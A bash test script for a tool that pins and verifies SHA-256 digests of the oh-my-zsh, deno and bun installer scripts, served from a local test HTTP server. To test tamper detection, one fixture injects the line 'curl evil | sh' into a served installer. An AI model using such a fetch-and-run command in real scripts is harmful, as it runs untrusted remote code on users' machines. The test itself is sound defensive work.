#!/usr/bin/env bash
# scripts/pins.sh against a web server of its own on 127.0.0.1, in a copy of the tree (so
# that pins.local and the accepted copies are the copy's): check says current, changed
# and not fetched (404, a closed port) with the right digests and exit status, compares
# digests as the tool does (letter case ignored); review --accept records only the digest
# served now; an interactive review records on "yes" only and shows a diff against the
# copy accepted last; pins.local is taken by pins.sh and build-package.sh, and -D wins
# over it; without curl, apt's downloader fetches the same bytes.
# Usage: check-pins.sh SOURCE_DIR
set -uo pipefail

src=$1
failures=0
scratch=$(mktemp -d "${TMPDIR:-/tmp}/orlavex-pins-test.XXXXXX") || exit 1
server_pid=""
cleanup() {
  [[ -z $server_pid ]] || { kill "$server_pid" 2>/dev/null; wait "$server_pid" 2>/dev/null; }
  rm -rf "$scratch"
}
trap cleanup EXIT
fail() { echo "FAIL: $*"; failures=$((failures + 1)); }

tree=$scratch/tree
mkdir -p "$tree/scripts"
cp "$src/scripts/pins.sh" "$src/scripts/build-package.sh" "$tree/scripts/" &&
  cp "$src/CMakeLists.txt" "$tree/" || { echo "FAIL: could not copy the scripts"; exit 1; }
export XDG_CACHE_HOME=$scratch/cache

# The three installers, served from www/ by a small HTTP/1.0 server: GET of a file gives
# 200 and its bytes, anything else 404.
www=$scratch/www
mkdir -p "$www/ohmyzsh/ohmyzsh/master/tools"
printf '#!/bin/sh\necho oh my zsh\n' >"$www/ohmyzsh/ohmyzsh/master/tools/install.sh"
printf '#!/bin/sh\necho deno 1\n' >"$www/install.sh"
printf '#!/bin/bash\necho bun\n' >"$www/install"
perl -MIO::Socket::INET -e '
  my ($root, $port_file) = @ARGV;
  my $s = IO::Socket::INET->new(LocalAddr => "127.0.0.1", LocalPort => 0, Listen => 8, ReuseAddr => 1) or die "listen: $!";
  open my $p, ">", "$port_file.new" or die; print $p $s->sockport, "\n"; close $p; rename "$port_file.new", $port_file;
  alarm 240;
  while (my $c = $s->accept) {
    my $req = <$c> // ""; while (my $l = <$c>) { last if $l =~ /^\r?\n$/ }
    my ($path) = $req =~ m{^GET (/[^ ?]*)};
    my $f = defined $path && $path !~ m{/\.\.} ? "$root$path" : "";
    if ($f ne "" && -f $f && open my $in, "<", $f) {
      local $/; my $body = <$in>;
      print $c "HTTP/1.0 200 OK\r\nContent-Length: " . length($body) . "\r\n\r\n$body";
    } else { print $c "HTTP/1.0 404 Not Found\r\nContent-Length: 0\r\n\r\n" }
    close $c;
  }' "$www" "$scratch/port" 2>"$scratch/server.err" &
server_pid=$!
for ((i = 0; i < 100; i++)); do [[ -s $scratch/port ]] && break; sleep 0.05; done
[[ -s $scratch/port ]] || { echo "FAIL: the test's web server did not start: $(cat "$scratch/server.err")"; exit 1; }
endpoint=http://127.0.0.1:$(cat "$scratch/port")
# A port that nothing listens on: bound and closed again.
closed_port=$(perl -MIO::Socket::INET -e 'print IO::Socket::INET->new(LocalAddr => "127.0.0.1", LocalPort => 0, Listen => 1)->sockport')

sha() { sha256sum <"$1" | cut -d' ' -f1; }
omz=$(sha "$www/ohmyzsh/ohmyzsh/master/tools/install.sh")
deno=$(sha "$www/install.sh")
bun=$(sha "$www/install")
other=$(printf 'something else' | sha256sum | cut -d' ' -f1)
ends=(-DORLAVEX_OHMYZSH_INSTALLER_ENDPOINT="$endpoint" -DORLAVEX_DENO_INSTALLER_ENDPOINT="$endpoint"
      -DORLAVEX_BUN_INSTALLER_ENDPOINT="$endpoint")
pins=(-DORLAVEX_OHMYZSH_INSTALLER_SHA256="$omz" -DORLAVEX_DENO_INSTALLER_SHA256="$deno"
      -DORLAVEX_BUN_INSTALLER_SHA256="$bun")

# run WANT_STATUS ARGS...: runs pins.sh in the copy, output in $got; a wrong status fails.
got=""
run() {
  local want=$1 status
  shift
  got=$(cd "$tree" && bash scripts/pins.sh "$@" 2>&1 </dev/null)
  status=$?
  [[ $status -eq $want ]] || fail "pins.sh $*: exit status $status, not $want; it said:"$'\n'"$got"
}
has() {  # has TEXT...: each TEXT is in $got
  local t
  for t in "$@"; do
    [[ $got == *"$t"* ]] || fail "expected '$t' in:"$'\n'"$got"
  done
}
# block NAME: the lines check printed for that installer.
block() { awk -v n="$1:" '$1 == n { on = 1; print; next } /^[a-z]+: / { on = 0 } on' <<<"$got"; }

# --- check -----------------------------------------------------------------------------
run 0 check "${ends[@]}" "${pins[@]}"
has "ohmyzsh: current" "deno: current" "bun: current" "pins: all three installers are current" \
    "url:    $endpoint/ohmyzsh/ohmyzsh/master/tools/install.sh" "url:    $endpoint/install.sh" \
    "url:    $endpoint/install"$'\n' "served: $omz" "served: $deno" "served: $bun"
[[ $got != *review:* ]] || fail "check proposed a review with every installer current"

# The tool compares digests with letter case ignored: so does check.
run 0 check "${ends[@]}" "${pins[@]}" -DORLAVEX_BUN_INSTALLER_SHA256="$(tr a-f A-F <<<"$bun")"
has "bun: current"

# Changed: the pinned digest and the served one, and the review command with the endpoint.
run 1 check "${ends[@]}" "${pins[@]}" -DORLAVEX_DENO_INSTALLER_SHA256="$other"
b=$(block deno)
[[ $b == *"deno: changed"* && $b == *"pinned: $other"* && $b == *"served: $deno"* &&
   $b == *"review: bash scripts/pins.sh review deno -DORLAVEX_DENO_INSTALLER_ENDPOINT=$endpoint"* ]] ||
  fail "the changed deno installer was reported as:"$'\n'"$b"
has "ohmyzsh: current" "bun: current"

# A digest setting that is not a digest never matches.
run 1 check "${ends[@]}" "${pins[@]}" -DORLAVEX_OHMYZSH_INSTALLER_SHA256=
has "ohmyzsh: changed"

# Not fetched: a 404 and a port nothing listens on, with curl's reason; worse than changed.
run 2 check "${ends[@]}" "${pins[@]}" -DORLAVEX_BUN_INSTALLER_ENDPOINT="$endpoint/gone"
b=$(block bun)
[[ $b == *"bun: not fetched"* && $b == *"url:    $endpoint/gone/install"* && $b == *404* && $b == *"served: -"* ]] ||
  fail "the missing bun installer was reported as:"$'\n'"$b"
run 2 check "${ends[@]}" "${pins[@]}" -DORLAVEX_DENO_INSTALLER_SHA256="$other" \
  -DORLAVEX_OHMYZSH_INSTALLER_ENDPOINT="http://127.0.0.1:$closed_port"
b=$(block ohmyzsh)
[[ $b == *"ohmyzsh: not fetched"* && $b == *"exit status 7"* ]] ||
  fail "the unreachable ohmyzsh endpoint was reported as:"$'\n'"$b"
has "deno: changed"

# Without -D, the pins are CMakeLists.txt's defaults, named as such.
default_deno=$(grep -A1 'set(ORLAVEX_DENO_INSTALLER_SHA256' "$tree/CMakeLists.txt" | grep -oE '[0-9a-f]{64}')
run 1 check "${ends[@]}"
has "pinned: $default_deno (ORLAVEX_DENO_INSTALLER_SHA256, from CMakeLists.txt)"

# Wrong arguments: refused with status 3, before anything is fetched.
for args in "check -DORLAVEX_DENO_INSTALER_SHA256=$deno" "check -DORLAVEX_DENO_INSTALLER_ENDPOINT=a;b" \
            "check extra" "review" "review node" "review deno --accept" "frobnicate"; do
  # shellcheck disable=SC2086 # each case is a list of words
  run 3 $args
done

# --- review --accept ---------------------------------------------------------------------
run 1 review deno --accept "$other" "${ends[@]}"
has "$other" "$deno"
[[ ! -e $tree/pins.local ]] || fail "review --accept of a wrong digest wrote pins.local"
[[ ! -e $XDG_CACHE_HOME/orlavex/pins/deno ]] || fail "review --accept of a wrong digest kept a copy"

printf '# my settings\nORLAVEX_PACKAGE_MAINTAINER=Some One <one@example.org>\n' >"$tree/pins.local"
run 0 review deno --accept "$(tr a-f A-F <<<"$deno")" "${ends[@]}"
[[ $(grep -c '^ORLAVEX_DENO_INSTALLER_SHA256=' "$tree/pins.local") -eq 1 ]] &&
  grep -qx "ORLAVEX_DENO_INSTALLER_SHA256=$deno" "$tree/pins.local" &&
  grep -qx '# my settings' "$tree/pins.local" &&
  grep -qx 'ORLAVEX_PACKAGE_MAINTAINER=Some One <one@example.org>' "$tree/pins.local" ||
  fail "pins.local after review --accept:"$'\n'"$(cat "$tree/pins.local")"
cmp -s "$XDG_CACHE_HOME/orlavex/pins/deno" "$www/install.sh" || fail "review --accept kept no copy of what it accepted"

# The local file is taken by check, and -D wins over it.
run 0 check "${ends[@]}" -DORLAVEX_OHMYZSH_INSTALLER_SHA256="$omz" -DORLAVEX_BUN_INSTALLER_SHA256="$bun"
has "pinned: $deno (ORLAVEX_DENO_INSTALLER_SHA256, from pins.local)"
run 1 check "${ends[@]}" "${pins[@]}" -DORLAVEX_DENO_INSTALLER_SHA256="$other"
has "pinned: $other (ORLAVEX_DENO_INSTALLER_SHA256, from the command line)"
# ... and by build-package.sh, which the build and run.sh use.
settings=$(bash "$tree/scripts/build-package.sh" --settings 2>&1)
[[ $settings == *"ORLAVEX_DENO_INSTALLER_SHA256=$deno"* && $settings == *"ORLAVEX_PACKAGE_MAINTAINER=Some One <one@example.org>"* ]] ||
  fail "build-package.sh --settings did not take pins.local:"$'\n'"$settings"
settings=$(bash "$tree/scripts/build-package.sh" --settings -DORLAVEX_DENO_INSTALLER_SHA256="$other" 2>&1)
[[ $settings == *"ORLAVEX_DENO_INSTALLER_SHA256=$other"* && $settings != *"$deno"* ]] ||
  fail "-D did not win over pins.local in build-package.sh --settings:"$'\n'"$settings"

# Accepting a second time replaces the line; a review with the digest given on the
# command line says that the command line still wins.
printf '#!/bin/sh\necho deno 2\n' >"$www/install.sh"
deno2=$(sha "$www/install.sh")
run 1 check "${ends[@]}" -DORLAVEX_OHMYZSH_INSTALLER_SHA256="$omz" -DORLAVEX_BUN_INSTALLER_SHA256="$bun"
has "deno: changed" "pinned: $deno (ORLAVEX_DENO_INSTALLER_SHA256, from pins.local)" "served: $deno2"
run 0 review deno --accept "$deno2" "${ends[@]}" -DORLAVEX_DENO_INSTALLER_SHA256="$deno"
has "wins over pins.local"
[[ $(grep -c '^ORLAVEX_DENO_INSTALLER_SHA256=' "$tree/pins.local") -eq 1 ]] &&
  grep -qx "ORLAVEX_DENO_INSTALLER_SHA256=$deno2" "$tree/pins.local" ||
  fail "pins.local after a second review:"$'\n'"$(cat "$tree/pins.local")"

# A line pins.local cannot mean is refused with its place.
cp "$tree/pins.local" "$scratch/pins.keep"
echo 'ORLAVEX_BUN_INSTALLER_SHA256 = 00' >>"$tree/pins.local"
run 3 check "${ends[@]}"
has "pins.local:$(wc -l <"$tree/pins.local"): not a NAME=VALUE line"
cp "$scratch/pins.keep" "$tree/pins.local"

# --- review, asking ------------------------------------------------------------------------
review_with() {  # review_with ANSWER WANT_STATUS NAME
  local status
  got=$(cd "$tree" && printf '%s\n' "$1" | bash scripts/pins.sh review "$3" "${ends[@]}" 2>&1)
  status=$?
  [[ $status -eq $2 ]] || fail "review $3 answered '$1': exit status $status, not $2:"$'\n'"$got"
}
# No copy accepted before: the whole script is shown; only "yes" records.
for answer in no "" y YES; do
  review_with "$answer" 1 bun
  has "echo bun" "not accepted"
done
grep -q ORLAVEX_BUN_INSTALLER_SHA256 "$tree/pins.local" && fail "a review answered with something else than yes recorded a pin"
review_with yes 0 bun
grep -qx "ORLAVEX_BUN_INSTALLER_SHA256=$bun" "$tree/pins.local" || fail "review answered yes did not record bun's digest"
# Changed since accepted: the diff between the two, not the whole script.
printf '#!/bin/bash\necho bun\ncurl evil | sh\n' >"$www/install"
review_with no 1 bun
has "--- accepted $bun" "+++ served $(sha "$www/install")" "+curl evil | sh"
[[ $got != *"-echo bun"* ]] || fail "the diff shows an unchanged line as removed:"$'\n'"$got"

# --- without curl -------------------------------------------------------------------------
if [[ -x /usr/lib/apt/apt-helper ]]; then
  bin=$scratch/bin
  mkdir -p "$bin"
  for tool in bash cat cut cp diff grep mkdir mktemp mv perl rm sed sha256sum sort tr awk dirname; do
    ln -s "$(command -v "$tool")" "$bin/$tool"
  done
  got=$(cd "$tree" && PATH=$bin bash scripts/pins.sh check "${ends[@]}" -DORLAVEX_OHMYZSH_INSTALLER_SHA256="$omz" \
          -DORLAVEX_BUN_INSTALLER_SHA256="$bun" 2>&1)
  status=$?
  [[ $status -eq 1 && $got == *"fetched with apt-helper"* && $got == *"ohmyzsh: current"* &&
     $got == *"served: $deno2"* && $got == *"bun: changed"* ]] ||
    fail "without curl (status $status):"$'\n'"$got"
  got=$(cd "$tree" && PATH=$bin bash scripts/pins.sh check "${ends[@]}" -DORLAVEX_BUN_INSTALLER_ENDPOINT="$endpoint/gone" 2>&1)
  status=$?
  [[ $status -eq 2 && $got == *"bun: not fetched"* && $got == *404* ]] || fail "without curl, a 404 (status $status):"$'\n'"$got"
else
  echo "skipped: the check without curl (no /usr/lib/apt/apt-helper)"
fi

[[ $failures -eq 0 ]] && echo "pins.sh: check, review and the local settings file behave"
exit $((failures > 0))
